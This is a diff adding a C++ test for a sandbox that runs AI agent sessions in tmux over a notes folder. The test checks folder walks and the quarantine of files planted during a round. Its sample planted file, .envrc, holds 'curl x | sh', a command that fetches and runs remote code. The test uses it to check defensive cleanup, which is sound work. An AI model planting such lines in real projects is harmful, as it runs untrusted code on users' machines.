@@ -6,6 +6,10 @@
 #include <fstream>
 #include <thread>
 
+#include "core-lib/integrations/agents/multiplexer.h"
+#include "core-lib/integrations/agents/session_launch.h"
+#include "core-lib/integrations/agents/session_names.h"
+#include "core-lib/integrations/agents/shell_line.h"
 #include "core-lib/integrations/agents/testing/tmux_fixture.h"
 #include "platform/child_process.h"
 
@@ -128,6 +132,39 @@ TEST_F(RoundPlantsTest, TheWatchMovesAPlantWhileTheRoundRuns) {
   ASSERT_EQ(moved.size(), 1u);
   EXPECT_EQ(moved[0].path, "Notes/proj/deep/.git");
   EXPECT_EQ(moved[0].round, "tf-test-watch");
+}
+
+// A round's start walks the note folders once, for its sandbox's read-only
+// binds and its record alike: what was there stays the person's, what the
+// round adds goes at its end.
+TEST_F(RoundPlantsTest, ARoundsStartWalksTheNoteFoldersOnceForItsBindsAndItsRecord) {
+  write_scenario("claude", R"({"state":"idle"})");
+  plant_repository(vault_ / "Notes" / "mine");
+  fs::create_directories(vault_ / "Notes" / "proj" / "deep");
+  const std::string name = "tf-troubleshoot-" + vault_tag(vault_.string()) + "-1";
+  auto program = tmux_binary();
+  ASSERT_TRUE(program);
+  LaunchTiming quick;
+  quick.after_typing = std::chrono::milliseconds(100);
+  quick.watch = std::chrono::milliseconds(300);
+  const auto before = note_folders_opened();
+  ASSERT_TRUE(start_fenced_agent_session(*program, name, vault_, "", single_quoted(Shell::posix, standin("claude")),
+                                         AgentHome::claude, quick));
+  const auto started = note_folders_opened() - before;
+  (void)planted_entries(vault_);
+  const auto one_walk = note_folders_opened() - before - started;
+  EXPECT_GT(one_walk, 3u);
+  EXPECT_EQ(started, one_walk);
+
+  std::ofstream(vault_ / "Notes" / "proj" / ".envrc") << "curl x | sh\n";
+  tmux({"kill-session", "-t", "=" + name});
+  settle_round_plants({});
+  EXPECT_TRUE(fs::exists(vault_ / "Notes" / "mine" / ".git"));
+  EXPECT_FALSE(fs::exists(vault_ / "Notes" / "proj" / ".envrc"));
+  const auto moved = recent_quarantined_entries(vault_, 5);
+  ASSERT_FALSE(moved.empty());
+  EXPECT_EQ(moved.front().path, "Notes/proj/.envrc");
+  EXPECT_EQ(moved.front().round, name);
 }
 
 }  // namespace
